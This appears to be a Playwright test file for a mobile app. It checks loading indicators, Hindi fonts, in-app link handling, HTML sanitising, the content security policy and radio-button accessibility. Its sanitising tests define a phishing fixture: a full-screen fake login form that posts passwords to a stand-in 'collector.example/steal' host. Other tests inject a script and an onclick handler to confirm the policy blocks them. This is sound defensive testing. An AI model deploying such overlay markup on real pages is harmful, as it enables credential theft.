import { readFileSync } from 'node:fs';

import type { Page, Request } from '@playwright/test';

import { letTimePass } from './clock';
import { allowConsoleErrors, expect, test } from './fixtures';
import { drawnFaces } from './fonts';
import { expectAddress, holdBack, navTo, openApp, signedInRecord, slideTo, slidesReady } from './support';

// Faults found by trying the app with replies held back, hostile content served and links
// tapped: the shared indicator on pushed pages, Devanagari fonts, links, sanitising, the host
// page's policy, console errors and the radio rows.

const indicator = (page: Page) => page.locator('ion-loading');

/** Opens the app on the dashboard of a new signed-in account and waits until it has loaded. */
async function openDashboard(page: Page, request: Parameters<typeof signedInRecord>[0]) {
  const { record } = await signedInRecord(request);
  await openApp(page, {}, { ...record, isSeen: true });
  await expect(page.locator('page-home .category-tile').first()).toBeVisible();
  // Waiting for the start's own indicator to go means that one seen later belongs to the action
  // under test.
  await expect(indicator(page)).toHaveCount(0);
}

/** The in-app browser windows the app opened, as [url, target, options]. */
const browserWindows = (page: Page) =>
  page.evaluate(() =>
    window.kelmoFake!.state.calls.filter((c) => c[0] === 'inAppBrowser.open').map((c) => c.slice(1)),
  );

test.describe('the shared indicator on pushed pages', () => {
  test('stays up on the titles page until 500 ms after the join has answered', async ({ page, request }) => {
    await page.clock.install();
    await openDashboard(page, request);
    const held = await holdBack(page, '**/api/Category/Category_Resources_list?*');
    await page.locator('page-home .category-tile').first().click();
    await expect(page.locator('page-home-subcatgry')).toBeVisible();
    await expect.poll(held.requests).toBeGreaterThanOrEqual(2);
    // Well after the page change has ended, the replies are still held back.
    await letTimePass(page, 1500);
    await expect(indicator(page)).toBeVisible();
    await expect(page.locator('page-home-subcatgry .title-tile')).toHaveCount(0);
    const releasedAt = Date.now();
    await held.release();
    await expect(page.locator('page-home-subcatgry .title-tile').first()).toBeVisible();
    await expect(indicator(page)).toHaveCount(0, { timeout: 5000 });
    expect(Date.now() - releasedAt).toBeGreaterThanOrEqual(450);
  });

  test('stays up on the announcements page from the bullhorn until the reply', async ({ page, request }) => {
    await page.clock.install();
    await openDashboard(page, request);
    const held = await holdBack(page, '**/api/UserQuery/Announcement?*');
    await page.locator('page-home .bullhorn-button').click();
    await expect(page.locator('page-announcing')).toBeVisible();
    await expect.poll(held.requests).toBe(1);
    await letTimePass(page, 1500);
    await expect(indicator(page)).toBeVisible();
    await held.release();
    await expect(page.locator('page-announcing .announcement').first()).toBeVisible();
    await expect(indicator(page)).toHaveCount(0);
    expect(held.requests()).toBe(1);
  });
});

/** A Hindi note as a word processor exports it. */
const MANGAL_NOTE =
  `<p class="MsoNormal"><span lang="HI" style="font-size:14.0pt;font-family:'Mangal',serif">` +
  `बच्चे के साथ रोज़ बात करें</span></p>`;

/** A note that imitates the app: a sign-in form over the whole screen, and a link. */
const HOSTILE_NOTE =
  '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  '<form action="https://collector.example/steal"><input class="stolen" type="password" name="p">' +
  '<button>Login</button></form></div>' +
  '<p>Read <a class="outside" href="https://hearing.example.org/tips?a=1">the tips</a> first.</p>';

async function openNote(page: Page, request: Parameters<typeof signedInRecord>[0], note: string) {
  // The dashboard has to be up first, because the text page is pushed on top of it. The note is
  // handed over in a one-item list, so these tests decide its markup themselves and need no
  // matching server record.
  await openDashboard(page, request);
  await navTo(page, 'push', 'homepageTextPage', {
    name: 'Session 1',
    array: [{ Title: 'Session 1', note, url: 'https://www.youtube.com/watch?v=Lw3pQk8vTzA' }],
  });
  const shown = page.locator('page-homepageText .session-note');
  await expect(shown).toBeVisible();
  return shown;
}

test.describe('server texts', () => {
  test("a Hindi note in font-family 'Mangal' is drawn in the app's own faces", async ({ page, request }) => {
    const note = await openNote(page, request, MANGAL_NOTE);
    const span = note.locator('span[lang="HI"]');
    await expect(span).toHaveText('बच्चे के साथ रोज़ बात करें');
    const fonts = await drawnFaces(page, 'page-homepageText .session-note span[lang="HI"]');
    // Every letter and blank in the app's bundled faces (notes take the app's faces whatever
    // face they name), none in a face of the phone.
    expect(fonts.length).toBeGreaterThan(0);
    for (const font of fonts) {
      expect(font.isCustomFont).toBe(true);
      expect(['Baloo 2', 'Noto Sans Devanagari']).toContain(font.familyName);
    }
  });

  test('the Holi picture carries the font of its Devanagari caption', async ({ request }) => {
    // A picture shown through an image element loads no font, so the face must be inside it.
    const picture = await (await request.get('/Content/Festival/holi.svg')).text();
    expect(picture).toContain('होली मुबारक');
    const caption = /<text [^>]*font-family="'([^']+)'[^>]*font-weight="(\d+)"/.exec(picture);
    expect(caption?.slice(1)).toEqual(['Noto Sans Devanagari', '700']);
    expect(picture).toMatch(
      /@font-face\{font-family:'Noto Sans Devanagari';font-weight:700;src:url\(data:font\/woff2;base64,[A-Za-z0-9+/=]{40000,}\)/,
    );
  });

  test('a hostile note shows neither its form nor its overlay; its link opens a browser window', async ({
    page,
    request,
  }) => {
    const note = await openNote(page, request, HOSTILE_NOTE);
    await expect(note.locator('form, input, button')).toHaveCount(0);
    expect(await note.locator('.cover').evaluate((e) => getComputedStyle(e).position)).toBe('static');
    const address = page.url();
    await note.locator('a.outside').click();
    await expect
      .poll(() => browserWindows(page))
      .toEqual([['https://hearing.example.org/tips?a=1', '_blank', 'location=yes,EnableViewPortScale=yes']]);
    expect(page.url()).toBe(address);
    await expect(page.locator('page-homepageText')).toBeVisible();
  });

  test('a link in an announcement opens a browser window and leaves the app where it is', async ({
    page,
    request,
  }) => {
    await openDashboard(page, request);
    await page.route('**/api/UserQuery/Announcement?*', (route) =>
      route.fulfill({
        json: {
          Status: true,
          Data: [
            {
              Id: 9,
              Title: 'Camp',
              Details: '<p>Book at <a href="https://camp.example.org/">the camp</a></p>',
            },
          ],
        },
      }),
    );
    await page.locator('page-home .bullhorn-button').click();
    const link = page.locator('page-announcing .announcement-details a');
    await expect(link).toBeVisible();
    await expectAddress(page, 'announcing');
    const address = await page.evaluate(() => location.href);
    await link.click();
    await expect
      .poll(() => browserWindows(page))
      .toEqual([['https://camp.example.org/', '_blank', 'location=yes,EnableViewPortScale=yes']]);
    expect(await page.evaluate(() => location.href)).toBe(address);
  });

  test('an offer notice with a password form and a fixed overlay shows neither', async ({
    page,
    request,
  }) => {
    await page.route('**/LiveSession/webapi3.php?task=getnotify', (route) =>
      route.fulfill({
        json: {
          rtnCode: 0,
          header: 'Offer',
          title: '<span style="position:fixed;inset:0;background:#fff;z-index:99999">Sign in again</span>',
          content: '<form><input type="text" name="m"><input type="password" name="p"></form>Book a slot',
        },
      }),
    );
    await openDashboard(page, request);
    const box = page.locator('#draggable');
    await expect(box.locator('#notify-content')).toHaveText('Book a slot');
    await expect(box.locator('form, input')).toHaveCount(0);
    const title = box.locator('#notify-header span');
    await expect(title).toHaveText('Sign in again');
    expect(await title.evaluate((e) => getComputedStyle(e).position)).toBe('static');
  });
});

test.describe('the host page', () => {
  test('its policy blocks an injected inline script and handler; its own one inline script is allowed by hash', async ({
    page,
  }) => {
    allowConsoleErrors(/^(Executing inline script|Executing inline event handler) violates/);
    await openApp(page);
    await expect(page.locator('page-tutorial')).toBeVisible();
    type Probe = { injectedRan?: boolean; handlerRan?: boolean; violations: string[] };
    await page.evaluate(() => {
      const w = window as unknown as Probe;
      w.violations = [];
      document.addEventListener('securitypolicyviolation', (e) => w.violations.push(e.effectiveDirective));
      const script = document.createElement('script');
      script.textContent = 'window.injectedRan = true;';
      document.body.appendChild(script);
      const holder = document.createElement('div');
      // A handler attribute is checked when its event comes: the click brings it at once.
      holder.innerHTML = '<button onclick="window.handlerRan = true"></button>';
      document.body.appendChild(holder);
      (holder.firstElementChild as HTMLElement).click();
    });
    // The browser reports each blocked piece as an event of its own, after the blocking.
    await expect
      .poll(() => page.evaluate(() => (window as unknown as Probe).violations))
      .toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr']));
    expect(
      await page.evaluate(() => {
        const w = window as unknown as Probe;
        return { ran: w.injectedRan ?? false, handler: w.handlerRan ?? false };
      }),
    ).toEqual({ ran: false, handler: false });

    const policy = (await page.request.get('/')).headers()['content-security-policy'];
    for (const part of ["object-src 'none'", "base-uri 'self'", "form-action 'none'"])
      expect(policy).toContain(part);
    expect(policy!.split(';').find((d) => d.trim().startsWith('script-src'))).not.toContain('unsafe-inline');

    // The built host page itself carries no inline handler, and its one inline script, the
    // start-up loader, is allowed by its hash alone (see the delivery journeys).
    const host = readFileSync(`${process.env.E2E_APP_DIR ?? 'dist/e2e/browser'}/index.html`, 'utf8');
    expect(host.match(/<script(?![^>]*\bsrc=)[^>]*>/g) ?? []).toHaveLength(1);
    expect(policy).toMatch(/script-src [^;]*'sha256-[A-Za-z0-9+/=]+'/);
    expect(host).not.toMatch(/\son[a-z]+=/i);
  });
});

test.describe('radio rows and the dial-code picker', () => {
  test('the slides language rows are radios with the current language checked', async ({ page }) => {
    await openApp(page);
    await slidesReady(page);
    await slideTo(page, 1);
    await page.locator('.language-picture').click();
    const group = page.getByRole('radiogroup');
    await expect(group.getByRole('radio')).toHaveCount(2);
    await expect(group.getByRole('radio', { checked: true })).toHaveAccessibleName('English');
    await group.getByRole('radio', { name: 'Hindi' }).click();
    await expect(group.getByRole('radio', { checked: true })).toHaveAccessibleName('हिंदी');
    await expect(group.getByRole('radio', { checked: false })).toHaveAccessibleName('अंग्रेज़ी');
  });

  test('the picker rows are radios; Antarctica goes to the server with a null dial code', async ({
    page,
  }) => {
    const warnings: string[] = [];
    page.on('console', (m) => m.type() === 'warning' && warnings.push(m.text()));
    await openApp(page);
    await navTo(page, 'push', 'SignupPage');
    const signup = page.locator('page-signup');
    await signup.locator('.dial-code').click();
    const picker = page.locator('page-country-model');
    await expect(picker.getByRole('radio', { checked: true })).toHaveAccessibleName('India (+91)');
    await expect(picker.getByRole('radio', { checked: true })).toHaveCount(1);
    await picker.getByRole('radio', { name: 'Antarctica' }).click();
    await expect(picker).toHaveCount(0);
    expect(warnings.filter((w) => w.includes('NavParams'))).toEqual([]);

    const field = (cls: string) => signup.locator(`input.${cls}`);
    const stamp = String(Date.now()).slice(-8);
    await field('child-name-input').fill('Tara');
    await field('mobile-input').fill(`66${stamp}`);
    await field('email-input').fill(`tara.${stamp}@example.com`);
    await field('password-input').fill('Tara@2024');
    await field('confirm-password-input').fill('Tara@2024');
    await signup.locator('.next-button').click();
    for (const [cls, option] of [
      ['diagnosed-month', '4 Months'],
      ['hearing-month', '7 Months'],
    ]) {
      await signup.locator(`.${cls}`).click();
      await page
        .locator('ion-popover ion-radio')
        .filter({ hasText: new RegExp(`^${option}$`) })
        .click();
      await expect(page.locator('ion-popover')).toHaveCount(0);
    }
    const sent = page.waitForRequest((r: Request) => r.url().endsWith('/api/Registration/Userprofile'));
    await signup.locator('.signup-button').click();
    const body = (await sent).postDataJSON() as Record<string, unknown>;
    expect(body).toMatchObject({ MobileNo: `66${stamp}`, CountryCode: null, CountryName: '' });
    await expect(page.locator('page-login')).toBeVisible();
  });
});
